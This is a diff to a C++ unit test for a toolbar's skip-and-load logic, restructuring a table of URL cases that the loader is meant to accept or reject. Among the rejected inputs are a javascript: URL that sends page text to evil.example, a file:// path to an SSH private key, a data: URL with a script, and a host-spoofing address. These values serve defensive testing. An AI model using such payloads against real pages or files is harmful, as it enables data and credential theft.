@@ -228,48 +228,49 @@ TEST_F(Toolbar, StateWithoutDownloadClearsTheToolbar) {
 
 struct SkipCase {
   const char* what;
-  std::string www;
-  bool marker;
-  std::string url;
-  std::optional<std::string> expectedLoad;  // "": the local index file; none: nothing loaded
+  std::string url;                          // the menu's last title: the item judged and the page loaded
+  bool marker;                              // that item is complete
+  std::optional<std::string> expectedLoad;  // "": the item's local index file; none: nothing loaded
   bool cancels;
 };
 
 TEST_F(Toolbar, SkipTable) {
   const std::string base = contentBase();
   const std::string web = "web" + base.substr(4);
-  const std::string item = listAddressPrefix() + "item_2.txt";
   const std::string other = "127.0.0.1:9/vostrim1/actu/data_morvane/";
+  // www names an earlier, complete item throughout, as between a choice and
+  // the start of its download: the skip judges the item of url all the same.
+  const ItemNames earlier = itemNames(listAddressPrefix() + "earlier.txt");
   const SkipCase cases[] = {
-      {"complete item: the local copy", item, true, base + "item_2/load.html", "", false},
-      {"incomplete item: the page on the server", item, false, base + "item_2/load.html", base + "item_2/", true},
-      {"the same with a web: address", item, false, web + "item_2/load.html", web + "item_2/", true},
-      {"address without load.html: loaded unchanged", item, false, base + "item_2/info.html", base + "item_2/info.html",
-       true},
-      {"only the first load.html goes", item, false, base + "load.html/load.html", base + "/load.html", true},
+      {"complete item: the local copy", base + "item_2/load.html", true, "", false},
+      {"incomplete item: the page on the server", base + "item_2/load.html", false, base + "item_2/", true},
+      {"the same with a web: address", web + "item_2/load.html", false, web + "item_2/", true},
+      {"address without load.html: loaded unchanged", base + "item_2.txt", false, base + "item_2.txt", true},
+      {"only the first load.html goes", base + "item_2load.html/load.html", false, base + "item_2/load.html", true},
       // An invalid item, or an address off the content server: nothing is
       // loaded, the rest of the skip runs.
-      {"invalid item", "www", false, base + "x/load.html", std::nullopt, true},
-      {"item outside the list prefix", "http://elsewhere/preload_morvane/item_2.txt", false, "http://elsewhere/a.html",
+      {"invalid item", base + "a/b/load.html", false, std::nullopt, true},
+      {"item outside the list prefix", "http://elsewhere/a.html", false, std::nullopt, true},
+      {"a local file", "file:///home/user/.ssh/id_ed25519", false, std::nullopt, true},
+      {"a script", "javascript:void(new Image().src='http://evil.example/x?'+document.body.innerText)", false,
        std::nullopt, true},
-      {"a local file", item, false, "file:///home/user/.ssh/id_ed25519", std::nullopt, true},
-      {"a script", item, false, "javascript:void(new Image().src='http://evil.example/x?'+document.body.innerText)",
-       std::nullopt, true},
-      {"a data address", item, false, "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E", std::nullopt, true},
-      {"another host", item, false, "web://" + other + "item_2/load.html", std::nullopt, true},
-      {"another host behind the content host's name", item, false,
-       "web://" + base.substr(7, base.find('/', 7) - 7) + "@" + other + "item_2/load.html", std::nullopt, true},
-      {"another scheme", item, false, "https" + base.substr(4) + "item_2/load.html", std::nullopt, true},
+      {"a data address", "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E", false, std::nullopt, true},
+      {"another host", "web://" + other + "item_2/load.html", false, std::nullopt, true},
+      {"another host behind the content host's name",
+       "web://" + base.substr(7, base.find('/', 7) - 7) + "@" + other + "item_2/load.html", false, std::nullopt, true},
+      {"another scheme", "https" + base.substr(4) + "item_2/load.html", false, std::nullopt, true},
   };
   for (const SkipCase& c : cases) {
     SCOPED_TRACE(c.what);
     implicit::resetGen();
     gen& g = start();
     const int unhandled = platform::unhandledCount();
-    const ItemNames names = itemNames(item);
-    std::filesystem::remove(completionMarker(names)->path());
+    std::filesystem::remove_all(dataPath());
+    std::filesystem::create_directories(dataPath());
+    std::ofstream(completionMarker(earlier)->path()) << "";
+    const ItemNames names = itemNames(listAddressFromTitle(c.url));
     if (c.marker) std::ofstream(completionMarker(names)->path()) << "";
-    g.label("www").setText(c.www);
+    g.label("www").setText(listAddressPrefix() + "earlier.txt");
     g.label("url").setText(c.url);
     auto& frame = static_cast<platform::testing::ScriptedWebView&>(*g.w1).frame();
     const std::size_t loadsBefore = frame.loads.size();
@@ -288,8 +289,10 @@ TEST_F(Toolbar, SkipTable) {
     EXPECT_EQ(g.timer("Tstop").armed(), c.cancels);
     EXPECT_TRUE(g.timer("Tvisu1").armed());
     // Taking the names creates nothing.
-    EXPECT_FALSE(std::filesystem::exists(dataPath() + "/document_actu/item_2"));
-    EXPECT_EQ(std::filesystem::exists(completionMarker(names)->path()), c.marker);
+    if (names.valid) {
+      EXPECT_FALSE(std::filesystem::exists(documentFolder(names)->path()));
+    }
+    EXPECT_EQ(isComplete(names), c.marker);
 
     clock.advance(100);  // the toolbar without a download
     for (const char* n : {"skip1", "skip2", "skip3"}) EXPECT_TRUE(hidden(g, n)) << n;
